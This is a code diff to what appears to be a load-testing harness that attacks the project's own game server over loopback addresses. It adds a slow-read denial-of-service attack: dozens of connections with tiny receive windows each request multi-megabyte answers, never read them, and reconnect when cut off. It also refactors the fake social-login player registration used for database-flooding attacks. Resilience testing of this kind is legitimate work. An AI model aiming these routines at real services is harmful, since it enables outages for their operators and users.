@@ -53,9 +53,11 @@ std::string newSessionId() {
     return fmt::format("{:016x}{:016x}{:08x}", sRandom(), sRandom(), static_cast<std::uint32_t>(sRandom()));
 }
 
-/// A connection from a loopback address; -1 when it could not be made.
-int connectFrom(const std::string& from) {
+/// A connection from a loopback address, with a receive buffer of `window` bytes unless it is 0; -1 when
+/// it could not be made.
+int connectFrom(const std::string& from, int window = 0) {
     const int socket = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+    if (window > 0) setsockopt(socket, SOL_SOCKET, SO_RCVBUF, &window, sizeof window);
     sockaddr_in source{.sin_family = AF_INET};
     inet_pton(AF_INET, from.c_str(), &source.sin_addr);
     const int late = 1;
@@ -290,6 +292,38 @@ Value hugeLedger() {
     return Value::object({{"level", Value::object(std::move(packages))}});
 }
 
+/// The game's own package list, in the assets beside this program's folder.
+std::vector<ol::PackagePtr> shippedPackages() {
+    const auto program = std::filesystem::read_symlink("/proc/self/exe");
+    std::ifstream file(program.parent_path().parent_path() / "assets" / ol::PACKAGE_LIST_URL,
+                       std::ios::binary);
+    const std::string stored{std::istreambuf_iterator<char>(file), {}};
+    return ol::readPackageList(asBytes(stored));
+}
+
+/// The largest ledger that the game could send: every package bought, and a result of 256 bytes for each of
+/// its puzzles. Each differs, since an answer names a text that it has sent already by its place.
+Value largestLedger() {
+    constexpr std::string_view AROUND = R"({"bestMoveCount":1,"pad":""})";
+    int made = 0;
+    const auto record = [&] {
+        return fmt::format(R"({{"bestMoveCount":1,"pad":"{:x>{}}"}})", ++made, 256 - AROUND.size());
+    };
+    Value::Members items;
+    Value::Members levels;
+    for (const ol::PackagePtr& package : shippedPackages()) {
+        if (package->lock) items.emplace(package->id, 1);
+        Value::Members results;
+        for (std::size_t content = 0; content < package->contents.size(); ++content) {
+            for (int puzzle = 0; puzzle < ol::PUZZLES_PER_CONTENT; ++puzzle)
+                results.emplace(fmt::format("{}_{}", content, puzzle), record());
+        }
+        levels.emplace(package->id, Value::object(std::move(results)));
+    }
+    return Value::object(
+        {{"items", Value::object(std::move(items))}, {"level", Value::object(std::move(levels))}});
+}
+
 Attack hugeLedgers() {
     std::vector<Player> senders;
     for (int at = 0; at < 4; ++at) senders.push_back(newPlayer("ledger", sourceAddress(at)));
@@ -307,6 +341,53 @@ Attack hugeLedgers() {
                 gAttacks += exchange(sender.from, sender.sessionId, packet).has_value();
             }
         });
+    };
+}
+
+/// Whether the server has cut the connection off, whatever it has sent that is still unread.
+bool isCutOff(int socket) {
+    pollfd polled{.fd = socket, .events = POLLRDHUP};
+    return poll(&polled, 1, 0) > 0 && (polled.revents & (POLLRDHUP | POLLHUP | POLLERR)) != 0;
+}
+
+/// 40 connections from 20 addresses, logged in as a player with every result of the game, each asking for
+/// two answers of some 3 MiB in a packet and reading none; each is opened again when cut, or after 11 s.
+Attack unreadAnswers() {
+    Player reader = newPlayer("reader", sourceAddress(0));
+    ask(reader.from, reader.sessionId, {"GameServices.init", "", {GAME_ID, reader.idx, largestLedger()}});
+    // A device keeps its newest 4 sessions.
+    std::vector<std::string> sessions;
+    for (int at = 0; at < 20; ++at) {
+        const std::string sessionId = newSessionId();
+        const std::string device = fmt::format("{} {}", reader.device, at / 4);
+        ask(sourceAddress(at), sessionId,
+            {"PlayerServices.loginEmail", "", {GAME_ID, reader.email(), PASSWORD, DEVICE_TYPE, device}});
+        sessions.push_back(sessionId);
+    }
+    const RemotingCall init{"GameServices.init", "", {GAME_ID, reader.idx, Value()}};
+    const std::string packet = packetOf({init, init});
+    const auto answers = exchange(sourceAddress(0), sessions.front(), packet);
+    fmt::print(
+        "each answer takes {:.2f} MiB\n",
+        answers ? static_cast<double>(asText(encodeRemotingAnswers(*answers)).size()) / (1 << 20) : 0.0);
+    return [=](const std::atomic<bool>& stop) {
+        constexpr int SMALL_WINDOW = 4096;
+        std::vector<std::pair<int, Clock::time_point>> sockets(40, {-1, {}});
+        while (!stop) {
+            for (std::size_t at = 0; at < sockets.size(); ++at) {
+                auto& [socket, opened] = sockets[at];
+                if (socket >= 0 && !isCutOff(socket) && Clock::now() - opened < 11s) continue;
+                if (socket >= 0) close(socket);
+                socket = connectFrom(sourceAddress(static_cast<int>(at % 20)), SMALL_WINDOW);
+                opened = Clock::now();
+                if (socket >= 0)
+                    gAttacks += sendAll(socket, request(sessions[at % 20], packet, packet.size()));
+            }
+            std::this_thread::sleep_for(50ms);
+        }
+        for (const auto& [socket, opened] : sockets) {
+            if (socket >= 0) close(socket);
+        }
     };
 }
 
@@ -387,6 +468,17 @@ double databaseMiB(const std::string& path) {
     return bytes / 1048576;
 }
 
+/// The number of a new player with a social id of his own, whom the session has logged in; nothing when the
+/// server refuses him.
+std::optional<double> newSocialPlayer(const std::string& from, const std::string& sessionId) {
+    const std::string id = newSessionId();
+    return ask(from, sessionId,
+               {"PlayerServices.registerFacebook",
+                "",
+                {GAME_ID, Value(), id, "", "First", "Last", "Row", DEVICE_TYPE, id}})["idx"]
+        .toNumber();
+}
+
 /// Makes players, and stores results for them, as fast as the server takes them from one address.
 void makeRows(const std::string& database, Seconds length) {
     const double before = databaseMiB(database);
@@ -404,13 +496,7 @@ void makeRows(const std::string& database, Seconds length) {
                 fmt::format(R"({{"0_0":{{"pad":"{}"}}}})", std::string(127 * 1024, 'x'));
             while (!stop) {
                 const std::string sessionId = newSessionId();
-                const std::string id = newSessionId();
-                const Value player =
-                    ask(from, sessionId,
-                        {"PlayerServices.registerFacebook",
-                         "",
-                         {GAME_ID, Value(), id, "", "First", "Last", "Row", DEVICE_TYPE, id}});
-                const auto idx = player["idx"].toNumber();
+                const std::optional<double> idx = newSocialPlayer(from, sessionId);
                 if (!idx) continue;
                 ++players;
                 const Value init = ask(from, sessionId, {"GameServices.init", "", {GAME_ID, *idx, Value()}});
@@ -433,36 +519,6 @@ void makeRows(const std::string& database, Seconds length) {
         (after - before) * 3600 / length.count());
 }
 
-/// The game's own package list, in the assets beside this program's folder.
-std::vector<ol::PackagePtr> shippedPackages() {
-    const auto program = std::filesystem::read_symlink("/proc/self/exe");
-    std::ifstream file(program.parent_path().parent_path() / "assets" / ol::PACKAGE_LIST_URL,
-                       std::ios::binary);
-    const std::string stored{std::istreambuf_iterator<char>(file), {}};
-    return ol::readPackageList(asBytes(stored));
-}
-
-/// The largest ledger that the game could send: every package bought, and a result of 256 bytes for each of
-/// its puzzles.
-Value largestLedger() {
-    constexpr std::string_view AROUND = R"({"bestMoveCount":1,"pad":""})";
-    const std::string record =
-        fmt::format(R"({{"bestMoveCount":1,"pad":"{}"}})", std::string(256 - AROUND.size(), 'x'));
-    Value::Members items;
-    Value::Members levels;
-    for (const ol::PackagePtr& package : shippedPackages()) {
-        if (package->lock) items.emplace(package->id, 1);
-        Value::Members results;
-        for (std::size_t content = 0; content < package->contents.size(); ++content) {
-            for (int puzzle = 0; puzzle < ol::PUZZLES_PER_CONTENT; ++puzzle)
-                results.emplace(fmt::format("{}_{}", content, puzzle), record);
-        }
-        levels.emplace(package->id, Value::object(std::move(results)));
-    }
-    return Value::object(
-        {{"items", Value::object(std::move(items))}, {"level", Value::object(std::move(levels))}});
-}
-
 /// Makes new players from 8 addresses as fast as the server takes them, each with the largest ledger.
 void makeLargestResults(const std::string& database, Seconds length) {
     const double before = databaseMiB(database);
@@ -478,13 +534,7 @@ void makeLargestResults(const std::string& database, Seconds length) {
             const std::string from = sourceAddress(at);
             while (!stop) {
                 const std::string sessionId = newSessionId();
-                const std::string id = newSessionId();
-                const Value player =
-                    ask(from, sessionId,
-                        {"PlayerServices.registerFacebook",
-                         "",
-                         {GAME_ID, Value(), id, "", "First", "Last", "Row", DEVICE_TYPE, id}});
-                const auto idx = player["idx"].toNumber();
+                const std::optional<double> idx = newSocialPlayer(from, sessionId);
                 if (!idx) {
                     std::this_thread::sleep_for(1s);
                     continue;
@@ -514,7 +564,7 @@ int main(int argc, char** argv) {
     app.add_option("--db", database, "The server's database, for rows");
     app.add_option("--seconds", seconds, "How long the attack goes on")->capture_default_str();
     app.add_option("attack", attack,
-                   "heads, passwords, closing, ledgers, idle, trickle, rows, results or guesses")
+                   "heads, passwords, closing, ledgers, idle, trickle, unread, rows, results or guesses")
         ->required();
     CLI11_PARSE(app, argc, argv);
 
@@ -531,6 +581,7 @@ int main(int argc, char** argv) {
             {"passwords", [&] { return passwordChecks(honest); }},
             {"closing", closingSlowPackets},
             {"ledgers", hugeLedgers},
+            {"unread", unreadAnswers},
         };
         const auto found = attacks.find(attack);
         if (found == attacks.end()) throw std::runtime_error("No such attack: " + attack);
